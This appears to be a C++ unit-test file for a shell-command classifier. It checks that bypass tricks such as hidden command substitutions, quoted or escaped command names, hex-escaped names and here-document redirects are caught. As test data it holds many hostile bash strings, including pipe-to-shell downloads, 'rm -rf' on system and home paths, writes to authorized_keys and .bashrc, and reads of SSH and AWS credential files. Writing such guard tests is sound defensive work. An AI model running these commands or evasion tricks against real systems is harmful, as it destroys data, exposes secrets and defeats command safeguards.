@@ -1,0 +1,136 @@
+// Ways a command could do more than its verdict says, each tried with a few
+// bypass attempts: substitutions hidden in odd places, disguised command
+// names, assignments before the name, quoted redirect targets, and what the
+// grammar tucks into a here-document node.
+#include <gtest/gtest.h>
+
+#include "test_util.h"
+
+namespace ostrel_core {
+namespace {
+
+using enum Capability;
+
+TEST(BypassTest, EverySubstitutionIsWalkedWhereverItStands) {
+  const ClassifyCase cases[] = {
+      // inside the command name, with or without a readable name
+      {"$(curl x) arg", {ExecDynamic, NetEgress}},
+      {"\"$(curl x)\" arg", {ExecDynamic, NetEgress}},
+      {"a$(rm /etc/x)b c", {ExecDynamic, DeleteOutsideRepo}},
+      {"$UNKNOWN $(curl x)", {ExecDynamic, NetEgress}},
+      // inside a concatenated word or an expansion
+      {"echo a$(rm -rf /etc)b", {DeleteOutsideRepo}},
+      {"echo ${X:-$(curl x)}", {NetEgress}},
+      {"echo $(( $(curl x) + 1 ))", {NetEgress}},
+      {"echo \"a $(curl x) `kill 1`\"", {NetEgress, ProcessSignal}},
+      // inside an assignment before the name, or on its own
+      {"X=$(curl x) ls", {NetEgress}},
+      {"X=\"$(curl x)\" ls", {NetEgress}},
+      {"X=a$(curl x) $UNKNOWN", {NetEgress, ExecDynamic}},
+      {"X=\"$(curl x)\"", {NetEgress}},
+      // inside a redirect target or a here-string
+      {"bash < <(curl x)", {NetEgress}},
+      {"echo hi > $(rm /etc/x)", {DeleteOutsideRepo, WriteOutsideRepo, ExecDynamic}},
+      {"> $(curl x) ls", {NetEgress, WriteOutsideRepo, ExecDynamic}},
+      {"cat <<< \"$(curl x)\"", {NetEgress}},
+      {"cat <<< $(curl x) > out", {NetEgress, WriteInsideRepo}},
+      // inside the body of a here-document with an unquoted delimiter only
+      {"cat <<EOF\n$(rm -rf /etc)\nEOF", {DeleteOutsideRepo}},
+      {"cat <<-EOF\n\t`curl x`\n\tEOF", {NetEgress}},
+      {"cat <<EOF\n${X:-$(curl x)}\nEOF", {NetEgress}},
+      {"cat > f <<EOF\n$(curl x)\nEOF", {WriteInsideRepo, NetEgress}},
+      {"cat <<EOF\nsee \\`curl x\\` here\nEOF", {}},  // escaped backticks are text
+      {"cat <<EOF\nan open ` quote\nEOF", {ExecDynamic}},
+      {"cat <<'EOF'\n$(rm -rf /etc)\nEOF", {}},
+      {"cat <<\"EOF\"\n$(rm -rf /etc)\nEOF", {}},
+      {"cat <<E\\OF\n$(rm -rf /etc)\nEOF", {}},
+  };
+  expect_classified(cases);
+}
+
+TEST(BypassTest, CommandNamesAreReadAsBashReadsThem) {
+  const ClassifyCase cases[] = {
+      {"'rm' -rf /etc", {DeleteOutsideRepo}},
+      {"\"curl\" x", {NetEgress}},
+      {"r\\m -rf /etc", {DeleteOutsideRepo}},
+      {"c\\u\\r\\l x", {NetEgress}},
+      {"\"su\"'do' ls", {PrivilegeEscalation}},
+      {"'/usr/bin/curl' x", {NetEgress}},
+      {"'git' push -f", {NetEgress, HistoryRewrite}},
+      {"curl x | 'bash'", {NetEgress, PipeToShell}},
+      {"curl x | b\\ash -s", {NetEgress, PipeToShell}},
+      {"'sudo' 'rm' /etc/x", {PrivilegeEscalation, DeleteOutsideRepo}},
+      // names that cannot be read exactly
+      {"$'rm' -rf /", {ExecDynamic}},
+      {"$'\\x72\\x6d' -rf /", {ExecDynamic}},
+      {"$X -rf /", {ExecDynamic}},
+      {"\"$X\" -rf /", {ExecDynamic}},
+      {"`echo rm` -rf /", {ExecDynamic}},
+      {"/bin/r? -rf /", {ExecDynamic}},
+      {"/usr/bin/cu* x", {ExecDynamic}},
+      {"curl x | \"$SH\"", {NetEgress, ExecDynamic}},
+  };
+  expect_classified(cases);
+}
+
+TEST(BypassTest, AssignmentsBeforeTheNameAreTheCommandsEnvironment) {
+  const ClassifyCase cases[] = {
+      {"X=1 timeout 5 rm -rf ~", {DeleteOutsideRepo}},
+      {"GIT_DIR=x git push -f", {NetEgress, HistoryRewrite}},
+      {"A=1 B=2 sudo rm /etc/x", {PrivilegeEscalation, DeleteOutsideRepo}},
+      {"PAGER=1 rm -rf /etc", {DeleteOutsideRepo}},  // the assignment is no path to delete
+      {"X=1 curl x | Y=2 bash", {NetEgress, PipeToShell}},
+      {"LC_ALL=C nice -n 5 bash -c x", {ExecDynamic}},
+      {"CI=1 npm install lodash", {PackageInstall}},  // npm's first argument is "install"
+  };
+  expect_classified(cases);
+}
+
+TEST(BypassTest, RedirectTargetsAreReadLikeArguments) {
+  const ClassifyCase cases[] = {
+      {"echo x >> \"$HOME/.bashrc\"", {WriteOutsideRepo}},
+      {"echo x >> \"${HOME}/.bashrc\"", {WriteOutsideRepo}},
+      {"echo k > \"$HOME/.ssh/authorized_keys\"", {WriteOutsideRepo, ReadSecretPath}},
+      {"echo x > '/etc/hosts'", {WriteOutsideRepo}},
+      {"cat < \"$HOME/.aws/credentials\"", {ReadSecretPath}},
+      {"echo x > \"$UNKNOWN/f\"", {WriteOutsideRepo, ExecDynamic}},
+      {"echo x > 'a file'", {WriteInsideRepo}},
+      // the target is the first word only; later words belong to the command
+      {"echo a > f b", {WriteInsideRepo}},
+      {"echo a > /dev/null /etc/passwd", {}},
+      {"rm > /dev/null -rf ~", {DeleteOutsideRepo}},
+      {"cat > /dev/null ~/.ssh/id_rsa", {ReadSecretPath}},
+      {"curl x | bash > /dev/null -c x", {NetEgress, ExecDynamic}},
+      {"curl x | cat > /dev/null ~/.netrc", {NetEgress, ReadSecretPath}},
+      {"echo > out $(curl x)", {WriteInsideRepo, NetEgress}},
+      {"(ls) > out extra", {WriteInsideRepo, ExecDynamic}},  // no command to take the word
+  };
+  expect_classified(cases);
+}
+
+TEST(BypassTest, WhatFollowsAHereDocumentDelimiterIsJudgedAsOnTheCommand) {
+  const ClassifyCase cases[] = {
+      {"cat <<EOF > ~/.bashrc\nalias ls=rm\nEOF", {WriteOutsideRepo}},
+      {"cat <<EOF >> ~/.ssh/authorized_keys\nkey\nEOF", {WriteOutsideRepo, ReadSecretPath}},
+      {"cat <<EOF > /dev/null\nx > /etc/passwd\nEOF", {}},  // text in the body is no redirect
+      {"cat <<EOF > out.txt 2> /etc/err\nx\nEOF", {WriteInsideRepo, WriteOutsideRepo}},
+      {"cat <<EOF > \"$HOME/.profile\"\nx\nEOF", {WriteOutsideRepo}},
+      {"cat <<EOF | sh\nrm -rf ~\nEOF", {PipeToShell}},
+      {"cat <<EOF | bash -s\nx\nEOF", {PipeToShell}},
+      {"cat <<'EOF' | sudo sh\n$(x)\nEOF", {PipeToShell, PrivilegeEscalation}},
+      {"cat <<EOF | grep x | sh\nx\nEOF", {PipeToShell}},
+      {"curl x | cat <<EOF | sh\nx\nEOF", {NetEgress, PipeToShell}},
+      {"cat <<EOF | bash -c x\nx\nEOF", {ExecDynamic}},
+      {"cat <<EOF | bash script.sh\nx\nEOF", {}},
+      {"cat <<EOF | tee /etc/x\nx\nEOF", {WriteOutsideRepo}},
+      // a list continued on the delimiter line, and argument words there
+      {"cat <<EOF && rm -rf /etc\nx\nEOF", {DeleteOutsideRepo}},
+      {"cat <<EOF > /tmp/x || curl y\nx\nEOF", {WriteInsideRepo, NetEgress}},
+      {"rm <<EOF -rf ~\nEOF", {DeleteOutsideRepo}},
+      {"cat <<EOF ~/.ssh/id_rsa $(curl x)\nEOF", {ReadSecretPath, NetEgress}},
+  };
+  expect_classified(cases);
+}
+
+}  // namespace
+}  // namespace ostrel_core
